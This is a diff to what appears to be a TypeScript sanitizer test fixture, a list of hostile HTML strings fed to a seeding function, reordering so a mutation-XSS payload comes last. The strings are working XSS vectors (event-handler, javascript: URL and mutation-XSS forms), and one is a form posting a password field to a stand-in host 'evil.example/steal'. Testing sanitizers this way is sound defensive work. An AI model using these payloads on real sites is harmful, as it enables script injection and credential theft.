@@ -245,8 +245,9 @@ const HOSTILE_HTML = [
   '<details open ontoggle="window.__xss = \'ontoggle\'"><summary>展开</summary></details>',
   '<form action="https://evil.example/steal"><input name="pwd" autofocus onfocus="window.__xss=\'onfocus\'"></form>',
   '<div style="position:fixed;inset:0;background:url(javascript:window.__xss=1)">覆盖层</div>',
-  '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=\'mxss\'">',
   '<p>正文结束</p>',
+  // last: an unclosed mutation-XSS form swallows whatever follows it
+  '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=\'mxss\'">',
 ].join('')
 
 export function seedHostileContent(): InfoRecord[] {
